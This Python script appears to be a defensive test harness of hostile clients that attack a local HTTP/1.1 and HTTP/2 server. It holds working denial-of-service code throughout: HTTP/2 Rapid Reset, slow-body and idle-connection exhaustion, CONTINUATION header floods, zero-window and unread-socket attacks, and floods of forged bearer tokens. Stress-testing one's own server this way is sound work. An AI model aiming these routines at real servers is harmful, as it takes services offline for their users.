#!/usr/bin/env python3
"""Hostile clients for the attack tests, each bounded in count and time.

  attack.py rapid-reset PORT SECONDS RATE PATH   HEADERS+RST_STREAM pairs over h2, RATE a second
  attack.py idle PORT COUNT SECONDS [tls]        COUNT connections that send nothing (or only
                                                 complete the TLS handshake), held SECONDS
  attack.py slow-bodies PORT COUNT SECONDS       HTTP/1.1 requests declaring 2,000,000 body bytes
                                                 and sending 1,999,999, held SECONDS
  attack.py h2-bodies PORT CONNS STREAMS SECONDS h2 streams each declaring and sending (all but
                                                 one byte of) 2 MB, held SECONDS
  attack.py hang-requests PORT COUNT SECONDS PATH [TOKEN]
                                                 COUNT GETs left waiting (with "Authorization:
                                                 Bearer TOKEN" when given), then the clients close
  attack.py forged-tokens PORT H1 H2 SECONDS PATH
                                                 H1 HTTP/1.1 connections pipelining, and H2 h2
                                                 connections each keeping 16 streams open, GETs of
                                                 PATH with a well-formed bearer token that no key
                                                 signed, as fast as the agent answers them
  attack.py h2-headers PORT CONNS STREAMS SECONDS
                                                 CONNS h2 connections each opening STREAMS POSTs
                                                 whose 7 fields of 8,000 bytes come in HEADERS and
                                                 CONTINUATION frames, never ending a stream
  attack.py h2-zero-window PORT CONNS STREAMS SECONDS PATH
                                                 CONNS h2 connections with SETTINGS_INITIAL_WINDOW_SIZE
                                                 0, each asking STREAMS times for PATH
  attack.py h2-unread PORT CONNS STREAMS SECONDS PATH
                                                 the same with the windows open wide, on sockets
                                                 never read
  attack.py h2-fetch PORT CONNS SECONDS PATH     CONNS h2 connections each keeping 16 GETs of PATH
                                                 open, reading every answer whole and asking
                                                 again as each one ends
  attack.py raw PORT                             sends standard input over one TLS connection and
                                                 prints the status line of every answer until the
                                                 agent closes it

Each prints one line of what it did. The agent's certificate is not checked (the attacker does not
care). Connections that the agent refuses or closes are counted and replaced while time remains.
A helper thread that raises (anything but the connection errors the agent's refusals bring), or
that outlives its attack, makes the tool exit with status 1 after its line: the attack did not
do what it says.
"""
import base64
import json
import os
import re
import resource
import select
import socket
import ssl
import struct
import sys
import threading
import time

HOST = "127.0.0.1"
BODY = 2_000_000
# How long after its attack's end a client thread may take to finish: its last connect and TLS
# handshake (5 s at most) and its last read (1 s past the end).
THREAD_GRACE = 15


_contexts = {}

# What went wrong in helper threads: one line each, reported at the end (see main).
_thread_faults = []
_thread_faults_lock = threading.Lock()


def _thread_fault(text):
    with _thread_faults_lock:
        _thread_faults.append(text)


def _on_thread_exception(args):
    # A thread's uncaught exception would otherwise only be printed while the attack goes on.
    threading.__excepthook__(args)
    name = args.thread.name if args.thread else "a thread"
    _thread_fault(f"{name} raised {args.exc_type.__name__}: {args.exc_value}")


threading.excepthook = _on_thread_exception


def join_all(threads, deadline):
    """Waits for `threads` until `deadline`; one still running then is a fault (it hangs)."""
    for t in threads:
        t.join(timeout=max(0.0, deadline - time.time()))
    for t in threads:
        if t.is_alive():
            _thread_fault(f"{t.name} was still running {time.time() - deadline:.1f}s after its end")


def tls_context(alpn):
    key = tuple(alpn)
    if key not in _contexts:
        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
        ctx.set_alpn_protocols(alpn)
        _contexts[key] = ctx
    return _contexts[key]


def connect_tls(port, alpn, timeout=5):
    raw = socket.create_connection((HOST, port), timeout=timeout)
    return tls_context(alpn).wrap_socket(raw, server_hostname="attack.test")


# ---- HTTP/2 by hand: frames and literal HPACK fields ----

def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def hpack_int(value, prefix_bits, first=0):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = [first | limit]
    value -= limit
    while value >= 128:
        out.append((value & 127) | 128)
        value >>= 7
    out.append(value)
    return bytes(out)


def hpack(fields):
    out = b""
    for name, value in fields:
        name, value = name.encode(), value.encode()
        out += b"\x00" + hpack_int(len(name), 7) + name + hpack_int(len(value), 7) + value
    return out


PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = 0, 1, 3, 4, 6, 7, 8, 9
END_STREAM, END_HEADERS, ACK = 1, 4, 1


class H2:
    """One h2 connection; a reader thread drains the server and keeps the send windows."""

    def __init__(self, port):
        self.sock = connect_tls(port, ["h2"])
        self.lock = threading.Condition()
        self.io = threading.Lock()
        self.conn_window = 65535
        self.stream_windows = {}
        self.initial_window = 65535
        self.closed = False
        self.goaway = False
        self.sock.sendall(PREFACE + frame(SETTINGS, 0, 0))
        self.reader = threading.Thread(target=self.read, daemon=True)
        self.reader.start()

    def read(self):
        buf = b""
        try:
            while not self.closed:
                # One TLS object must not read and write at once: read only what has arrived,
                # under the lock that writes take too.
                if not self.sock.pending():
                    readable, _, _ = select.select([self.sock], [], [], 0.05)
                    if not readable:
                        continue
                with self.io:
                    chunk = self.sock.recv(65536)
                if not chunk:
                    break
                buf += chunk
                while len(buf) >= 9:
                    length = int.from_bytes(buf[:3], "big")
                    if len(buf) < 9 + length:
                        break
                    kind, flags = buf[3], buf[4]
                    stream = int.from_bytes(buf[5:9], "big") & 0x7FFFFFFF
                    payload = buf[9:9 + length]
                    buf = buf[9 + length:]
                    self.on_frame(kind, flags, stream, payload)
        except (OSError, ssl.SSLError):
            pass
        with self.lock:
            self.closed = True
            self.lock.notify_all()

    def on_frame(self, kind, flags, stream, payload):
        with self.lock:
            if kind == SETTINGS and not flags & ACK:
                for i in range(0, len(payload), 6):
                    ident, value = struct.unpack(">HI", payload[i:i + 6])
                    if ident == 4:
                        delta = value - self.initial_window
                        self.initial_window = value
                        for s in self.stream_windows:
                            self.stream_windows[s] += delta
                self.send(frame(SETTINGS, ACK, 0))
            elif kind == WINDOW_UPDATE:
                inc = int.from_bytes(payload[:4], "big") & 0x7FFFFFFF
                if stream == 0:
                    self.conn_window += inc
                elif stream in self.stream_windows:
                    self.stream_windows[stream] += inc
            elif kind == PING and not flags & ACK:
                self.send(frame(PING, ACK, 0, payload))
            elif kind == GOAWAY:
                self.goaway = True
            elif kind in (RST_STREAM, HEADERS) and stream in self.stream_windows:
                if kind == RST_STREAM or flags & END_STREAM:
                    self.stream_windows.pop(stream, None)
            self.lock.notify_all()

    def send(self, data):
        try:
            with self.io:
                self.sock.sendall(data)
        except OSError:
            self.closed = True

    def request(self, stream, path, extra=(), end=True):
        fields = [(":method", "GET" if end else "POST"), (":scheme", "https"),
                  (":authority", "agent.test"), (":path", path)] + list(extra)
        with self.lock:
            self.stream_windows[stream] = self.initial_window
        self.send(frame(HEADERS, END_HEADERS | (END_STREAM if end else 0), stream, hpack(fields)))

    def send_body(self, stream, total, deadline):
        """Sends `total` bytes on `stream` as the windows allow; False when it could not."""
        sent = 0
        chunk = b"a" * 16384
        while sent < total:
            with self.lock:
                while not self.closed and stream in self.stream_windows and (
                        self.conn_window <= 0 or self.stream_windows[stream] <= 0):
                    if not self.lock.wait(timeout=max(0.0, deadline - time.time())):
                        return False
                if self.closed or stream not in self.stream_windows:
                    return False
                n = min(len(chunk), total - sent, self.conn_window, self.stream_windows[stream])
                self.conn_window -= n
                self.stream_windows[stream] -= n
            self.send(frame(DATA, 0, stream, chunk[:n]))
            sent += n
        return True

    def close(self):
        self.closed = True
        try:
            self.sock.close()
        except OSError:
            pass


def rapid_reset(port, seconds, rate, path):
    deadline = time.time() + seconds
    sent = connections = 0
    conn, stream = None, 1
    start = time.time()
    while time.time() < deadline:
        if conn is None or conn.closed or conn.goaway or stream > 2**31 - 2:
            if conn is not None:
                conn.close()
            try:
                conn = H2(port)
            except OSError:
                time.sleep(0.01)
                continue
            connections += 1
            stream = 1
        batch = b""
        for _ in range(10):
            fields = [(":method", "GET"), (":scheme", "https"), (":authority", "agent.test"),
                      (":path", path)]
            batch += frame(HEADERS, END_HEADERS | END_STREAM, stream, hpack(fields))
            batch += frame(RST_STREAM, 0, stream, struct.pack(">I", 8))  # CANCEL
            stream += 2
            sent += 1
        conn.send(batch)
        # Keep to the rate: `sent` pairs should have taken sent / rate seconds.
        ahead = sent / rate - (time.time() - start)
        if ahead > 0:
            time.sleep(ahead)
    if conn is not None:
        conn.close()
    print(f"rapid-reset: {sent} reset streams over {connections} connections in {seconds}s")


def run_clients(client, count, deadline):
    """Runs `count` clients at once, waiting for them until the deadline at most (a client may
    still be sending then, into a socket the agent has stopped reading)."""
    threads = [threading.Thread(target=client, name=f"client-{i}", daemon=True) for i in range(count)]
    for t in threads:
        t.start()
    for t in threads:
        t.join(timeout=max(0.0, deadline - time.time()))


def hold_until(deadline, socks):
    while time.time() < deadline:
        time.sleep(0.2)
    for s in socks:
        try:
            s.close()
        except OSError:
            pass


def idle(port, count, seconds, tls):
    deadline = time.time() + seconds
    socks, failed = [], 0
    for _ in range(count):
        if time.time() >= deadline:
            break
        try:
            if tls:
                socks.append(connect_tls(port, ["http/1.1"]))
            else:
                socks.append(socket.create_connection((HOST, port), timeout=5))
        except OSError:
            failed += 1
    opened = len(socks)
    hold_until(deadline, socks)
    print(f"idle: {opened} connections opened ({'TLS' if tls else 'TCP'}), {failed} refused")


def slow_bodies(port, count, seconds):
    deadline = time.time() + seconds
    socks, refused = [], 0
    head = (f"POST /v0/register HTTP/1.1\r\nHost: agent.test\r\nContent-Type: application/json\r\n"
            f"Content-Length: {BODY}\r\n\r\n").encode()
    body = b" " * (BODY - 1)

    def one():
        nonlocal refused
        try:
            s = connect_tls(port, ["http/1.1"], timeout=10)
            s.sendall(head)
            s.sendall(body)
            socks.append(s)
        except OSError:
            refused += 1

    run_clients(one, count, deadline)
    holding = len(socks)
    hold_until(deadline, list(socks))
    print(f"slow-bodies: {holding} connections hold a nearly whole body, {refused} refused")


def h2_bodies(port, conns, streams, seconds):
    deadline = time.time() + seconds
    opened, started, whole = [], 0, 0

    def one():
        nonlocal started, whole
        try:
            c = H2(port)
        except OSError:
            return
        opened.append(c)
        for i in range(streams):
            sid = 2 * i + 1
            c.request(sid, "/v0/register", [("content-type", "application/json"),
                                             ("content-length", str(BODY))], end=False)
            started += 1
        # Send each body but its last byte, streams in turn, as the windows allow.
        for i in range(streams):
            if c.send_body(2 * i + 1, BODY - 1, min(deadline, time.time() + 5)):
                whole += 1

    run_clients(one, conns, deadline)
    hold_until(deadline, [c.sock for c in opened])
    print(f"h2-bodies: {started} streams opened, {whole} sent all but one byte")


def hang_requests(port, count, seconds, path, token=None):
    deadline = time.time() + seconds
    signed = f"Authorization: Bearer {token}\r\n" if token else ""
    socks = []
    for _ in range(count):
        try:
            s = connect_tls(port, ["http/1.1"])
            s.sendall(f"GET {path} HTTP/1.1\r\nHost: agent.test\r\n{signed}\r\n".encode())
            socks.append(s)
        except OSError:
            pass
    print(f"hang-requests: {len(socks)} requests sent", flush=True)
    hold_until(deadline, socks)
    print("hang-requests: their clients closed")


def forged_token():
    """A compact JWS of the agent's form (ES256K, current iat/exp) whose signature is 64 random
    bytes: it parses, so every registered key is tried against it, and none verifies it."""
    def b64(data):
        return base64.urlsafe_b64encode(data).rstrip(b"=").decode()
    now = int(time.time())
    header = b64(json.dumps({"alg": "ES256K", "typ": "JWT"}).encode())
    payload = b64(json.dumps({"iat": now - 5, "exp": now + 600}).encode())
    return f"{header}.{payload}.{b64(os.urandom(64))}"


class Tally:
    def __init__(self):
        self.lock = threading.Lock()
        self.statuses = {}
        self.connections = 0
        self.refused = 0

    def add(self, status, n=1):
        with self.lock:
            self.statuses[status] = self.statuses.get(status, 0) + n

    def count(self, what):
        with self.lock:
            setattr(self, what, getattr(self, what) + 1)


STATUS_LINE = re.compile(rb"HTTP/1\.1 ([0-9]{3}) ")


def keep_connecting(port, alpn, deadline, tally, talk):
    """Connects over and over until `deadline`, handing each connection to `talk`; a refused
    connect, a close or a TLS failure only starts the next one."""
    while time.time() < deadline:
        try:
            s = connect_tls(port, alpn)
        except OSError:
            tally.count("refused")
            time.sleep(0.01)
            continue
        tally.count("connections")
        try:
            s.settimeout(max(0.5, deadline - time.time() + 1))
            talk(s)
        except (OSError, ssl.SSLError):
            pass
        finally:
            s.close()


def forged_h1(port, deadline, path, token, tally, depth=32):
    """Pipelines `depth` requests at a time, so the agent always has the next one at hand."""
    batch = (f"GET {path} HTTP/1.1\r\nHost: agent.test\r\n"
             f"Authorization: Bearer {token}\r\n\r\n").encode() * depth

    def talk(s):
        while time.time() < deadline:
            s.sendall(batch)
            answered, buf = 0, b""
            while answered < depth:
                chunk = s.recv(65536)
                if not chunk:
                    raise OSError("closed")
                buf += chunk
                end = 0
                for m in STATUS_LINE.finditer(buf):
                    tally.add("h1-" + m.group(1).decode())
                    answered += 1
                    end = m.end()
                buf = buf[max(end, len(buf) - 16):]

    keep_connecting(port, ["http/1.1"], deadline, tally, talk)


# :status in the first field of a response's HPACK block: the static table's 200 and the rest.
def h2_status(block):
    return "200" if block[:1] == b"\x88" else "other"


def split_frames(buf):
    """The whole frames at the start of `buf` as (type, flags, payload), and the rest."""
    frames = []
    while len(buf) >= 9:
        length = int.from_bytes(buf[:3], "big")
        if len(buf) < 9 + length:
            break
        frames.append((buf[3], buf[4], buf[9:9 + length]))
        buf = buf[9 + length:]
    return frames, buf


def keep_asking(s, fields, depth, deadline, tally, settings=b"", status_prefix="", on_data=None):
    """Keeps `depth` GETs of `fields` open on the HTTP/2 connection `s` until `deadline`: a new one
    for each that ends, every answer read whole (the connection's window topped up as data
    comes), each status counted in `tally` (after `status_prefix`), each DATA payload's length
    given to `on_data`. `settings`: the payload of the first SETTINGS frame."""
    stream = 1
    out = (PREFACE + frame(SETTINGS, 0, 0, settings) +
           frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 1 << 30)))
    for _ in range(depth):
        out += frame(HEADERS, END_HEADERS | END_STREAM, stream, fields)
        stream += 2
    s.sendall(out)
    buf, unacked = b"", 0
    while time.time() < deadline:
        chunk = s.recv(65536)
        if not chunk:
            raise OSError("closed")
        buf += chunk
        out, ended = b"", 0
        frames, buf = split_frames(buf)
        for kind, flags, payload in frames:
            if kind == HEADERS:
                tally.add(status_prefix + h2_status(payload))
            elif kind == DATA:
                unacked += len(payload)
                if on_data is not None:
                    on_data(len(payload))
            if kind in (HEADERS, DATA) and flags & END_STREAM or kind == RST_STREAM:
                ended += 1
            elif kind == SETTINGS and not flags & ACK:
                out += frame(SETTINGS, ACK, 0)
            elif kind == PING and not flags & ACK:
                out += frame(PING, ACK, 0, payload)
            elif kind == GOAWAY:
                raise OSError("goaway")
        if unacked > 1 << 20:
            out += frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", unacked))
            unacked = 0
        for _ in range(ended):
            out += frame(HEADERS, END_HEADERS | END_STREAM, stream, fields)
            stream += 2
        if out:
            s.sendall(out)


def forged_h2(port, deadline, path, token, tally, depth=16):
    fields = hpack([(":method", "GET"), (":scheme", "https"), (":authority", "agent.test"),
                    (":path", path), ("authorization", f"Bearer {token}")])

    def talk(s):
        keep_asking(s, fields, depth, deadline, tally, status_prefix="h2-")

    keep_connecting(port, ["h2"], deadline, tally, talk)


def forged_tokens(port, h1, h2, seconds, path):
    deadline = time.time() + seconds
    token, tally = forged_token(), Tally()
    threads = [threading.Thread(target=forged_h1, args=(port, deadline, path, token, tally),
                                name=f"forged-h1-{i}", daemon=True) for i in range(h1)]
    threads += [threading.Thread(target=forged_h2, args=(port, deadline, path, token, tally),
                                 name=f"forged-h2-{i}", daemon=True) for i in range(h2)]
    for t in threads:
        t.start()
    join_all(threads, deadline + THREAD_GRACE)
    answers = sum(tally.statuses.values())
    shown = " ".join(f"{k}:{v}" for k, v in sorted(tally.statuses.items()))
    print(f"forged-tokens: {answers} answers ({shown}) over {tally.connections} connections,"
          f" {tally.refused} refused, in {seconds:g}s")


def h2_flood(port, conns, seconds, opening, read=True):
    """CONNS connections, each sending PREFACE + `opening` and then, while time remains, reading
    (acknowledging SETTINGS and PING, counting reset streams and answer heads) or, with `read`
    false, never reading. A connection the agent closes is replaced."""
    deadline = time.time() + seconds
    tally = Tally()

    def talk(s):
        s.sendall(PREFACE + opening)
        if not read:
            while time.time() < deadline:
                time.sleep(0.1)
            return
        buf = b""
        while time.time() < deadline:
            readable, _, _ = select.select([s], [], [], 0.1) if not s.pending() else ([s], [], [])
            if not readable:
                continue
            chunk = s.recv(65536)
            if not chunk:
                raise OSError("closed")
            buf += chunk
            out = b""
            frames, buf = split_frames(buf)
            for kind, flags, payload in frames:
                if kind == RST_STREAM:
                    tally.add("reset")
                elif kind == HEADERS:
                    tally.add(h2_status(payload))
                elif kind == SETTINGS and not flags & ACK:
                    out += frame(SETTINGS, ACK, 0)
                elif kind == PING and not flags & ACK:
                    out += frame(PING, ACK, 0, payload)
                elif kind == GOAWAY:
                    tally.add("goaway")
            if out:
                s.sendall(out)

    threads = [threading.Thread(target=keep_connecting, args=(port, ["h2"], deadline, tally, talk),
                                name=f"h2-flood-{i}", daemon=True) for i in range(conns)]
    for t in threads:
        t.start()
    join_all(threads, deadline + THREAD_GRACE)
    shown = " ".join(f"{k}:{v}" for k, v in sorted(tally.statuses.items())) or "nothing"
    return f"{tally.connections} connections, {tally.refused} refused; received {shown}"


def h2_headers(port, conns, streams, seconds):
    pad = "p" * 8000
    opening = frame(SETTINGS, 0, 0)
    for i in range(streams):
        sid = 2 * i + 1
        first = hpack([(":method", "POST"), (":scheme", "https"), (":authority", "agent.test"),
                       (":path", "/v0/register"), ("content-type", "application/json")])
        opening += frame(HEADERS, 0, sid, first)
        for n in range(7):
            opening += frame(CONTINUATION, END_HEADERS if n == 6 else 0, sid,
                             hpack([(f"x-pad-{n}", pad)]))
    print("h2-headers: " + h2_flood(port, conns, seconds, opening))


def h2_requests(streams, path):
    fields = hpack([(":method", "GET"), (":scheme", "https"), (":authority", "agent.test"),
                    (":path", path)])
    return b"".join(frame(HEADERS, END_HEADERS | END_STREAM, 2 * i + 1, fields)
                    for i in range(streams))


def h2_zero_window(port, conns, streams, seconds, path):
    opening = frame(SETTINGS, 0, 0, struct.pack(">HI", 4, 0)) + h2_requests(streams, path)
    print("h2-zero-window: " + h2_flood(port, conns, seconds, opening))


def h2_unread(port, conns, streams, seconds, path):
    opening = (frame(SETTINGS, 0, 0, struct.pack(">HI", 4, (1 << 31) - 1)) +
               frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", (1 << 31) - 1 - 65535)) +
               h2_requests(streams, path))
    print("h2-unread: " + h2_flood(port, conns, seconds, opening, read=False))


def h1_unread(port, conns, seconds, path):
    """CONNS HTTP/1.1 connections, each asking once for `path` with a small receive window and
    reading no more than the first record of the answer (its status); a connection that fails
    is replaced."""
    deadline = time.time() + seconds
    tally = Tally()
    request = f"GET {path} HTTP/1.1\r\nHost: agent.test\r\n\r\n".encode()
    # The connections open over the first half of the time, so that the work lanes run each
    # request instead of refusing a burst.
    starts = iter(range(conns))
    lock = threading.Lock()

    def one():
        with lock:
            index = next(starts)
        time.sleep(index * seconds / 2 / conns)
        while time.time() < deadline:
            raw = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
            raw.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
            raw.settimeout(5)
            try:
                raw.connect((HOST, port))
                s = tls_context(["http/1.1"]).wrap_socket(raw, server_hostname="attack.test")
            except (OSError, ssl.SSLError):
                raw.close()
                tally.count("refused")
                time.sleep(0.01)
                continue
            tally.count("connections")
            try:
                s.sendall(request)
                head = STATUS_LINE.match(s.recv(64))
                tally.add(head.group(1).decode() if head else "other")
                while time.time() < deadline:  # the rest of the answer stays unread
                    time.sleep(0.1)
            except (OSError, ssl.SSLError):
                pass
            finally:
                s.close()

    run_clients(one, conns, deadline + 5)
    shown = " ".join(f"{k}:{v}" for k, v in sorted(tally.statuses.items())) or "nothing"
    print(f"h1-unread: {tally.connections} connections, {tally.refused} refused; answers {shown}")


def h2_fetch(port, conns, seconds, path, depth=16):
    """CONNS connections, each keeping `depth` GETs of `path` open and reading every answer whole
    (its windows kept open), a new GET for each one that ends: as fast as the agent answers."""
    deadline = time.time() + seconds
    tally = Tally()
    fields = hpack([(":method", "GET"), (":scheme", "https"), (":authority", "agent.test"),
                    (":path", path)])
    received = [0]

    def count(n):
        with tally.lock:
            received[0] += n

    def talk(s):
        # Each stream's window holds a whole answer.
        keep_asking(s, fields, depth, deadline, tally, settings=struct.pack(">HI", 4, 1 << 30),
                    on_data=count)

    threads = [threading.Thread(target=keep_connecting, args=(port, ["h2"], deadline, tally, talk),
                                daemon=True) for _ in range(conns)]
    for t in threads:
        t.start()
    for t in threads:
        t.join(timeout=max(0.0, deadline + 5 - time.time()))
    shown = " ".join(f"{k}:{v}" for k, v in sorted(tally.statuses.items())) or "nothing"
    print(f"h2-fetch: {tally.connections} connections, {tally.refused} refused; answers {shown},"
          f" {received[0]} body bytes")


def raw(port):
    s = connect_tls(port, ["http/1.1"], timeout=10)
    s.sendall(sys.stdin.buffer.read())
    got = b""
    try:
        while True:
            chunk = s.recv(65536)
            if not chunk:
                break
            got += chunk
    except (OSError, ssl.SSLError):
        pass
    # Each answer's status line, wherever it starts (right after the previous answer's body).
    for line in re.findall(rb"HTTP/1\.[01] [0-9]{3} [^\r]*", got):
        print(line.decode(errors="replace"))
    print("closed")


def main(argv):
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    what, port = argv[1], int(argv[2])
    if what == "rapid-reset":
        rapid_reset(port, float(argv[3]), float(argv[4]), argv[5])
    elif what == "idle":
        idle(port, int(argv[3]), float(argv[4]), len(argv) > 5 and argv[5] == "tls")
    elif what == "slow-bodies":
        slow_bodies(port, int(argv[3]), float(argv[4]))
    elif what == "h2-bodies":
        h2_bodies(port, int(argv[3]), int(argv[4]), float(argv[5]))
    elif what == "forged-tokens":
        forged_tokens(port, int(argv[3]), int(argv[4]), float(argv[5]), argv[6])
    elif what == "h2-headers":
        h2_headers(port, int(argv[3]), int(argv[4]), float(argv[5]))
    elif what in ("h2-zero-window", "h2-unread"):
        flood = h2_zero_window if what == "h2-zero-window" else h2_unread
        flood(port, int(argv[3]), int(argv[4]), float(argv[5]), argv[6])
    elif what == "h1-unread":
        h1_unread(port, int(argv[3]), float(argv[4]), argv[5])
    elif what == "h2-fetch":
        h2_fetch(port, int(argv[3]), float(argv[4]), argv[5])
    elif what == "raw":
        raw(port)
    elif what == "hang-requests":
        hang_requests(port, int(argv[3]), float(argv[4]), argv[5], argv[6] if len(argv) > 6 else None)
    else:
        raise SystemExit(f"unknown attack {what}")
    with _thread_faults_lock:
        faults = list(_thread_faults)
    if faults:
        for f in faults:
            print(f"attack.py: {f}", file=sys.stderr)
        sys.stdout.flush()
        os._exit(1)  # daemon threads may still hold the interpreter's locks


if __name__ == "__main__":
    main(sys.argv)
